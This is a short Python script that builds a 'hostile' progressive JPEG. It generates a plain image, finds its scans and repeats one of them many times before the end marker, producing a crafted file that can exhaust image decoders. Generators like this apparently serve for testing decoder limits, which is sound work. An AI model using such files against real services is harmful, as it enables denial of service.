#!/usr/bin/python3
"""Writes a flat progressive JPEG with one scan repeated: hostile_jpeg.py OUT SIDE REPEATS [SCAN]
(SCAN counts from 0, the last by default; the copies go before the end marker)."""
import io, sys
from PIL import Image

def scans(data):
    """(start, end) of every scan: from its SOS marker to the marker that follows its data."""
    pos, found = 2, []
    while pos + 2 <= len(data):
        assert data[pos] == 0xFF, pos
        marker = data[pos + 1]
        if marker == 0xD9:
            return found, pos
        length = int.from_bytes(data[pos + 2:pos + 4], "big")
        end = pos + 2 + length
        if marker == 0xDA:
            while not (data[end] == 0xFF and data[end + 1] not in (0x00, *range(0xD0, 0xD8))):
                end += 1
            found.append((pos, end))
        pos = end
    raise ValueError("no EOI")

out, side, repeats = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
which = int(sys.argv[4]) if len(sys.argv) > 4 else -1
buffer = io.BytesIO()
Image.new("RGB", (side, side), (90, 140, 200)).save(buffer, "JPEG", progressive=True, quality=90)
data = buffer.getvalue()
found, eoi = scans(data)
start, end = found[which]
open(out, "wb").write(data[:eoi] + data[start:end] * repeats + data[eoi:])
print(f"{out}: {len(found)} scans, repeated one {end - start} bytes, {len(found) + repeats} scans in all")
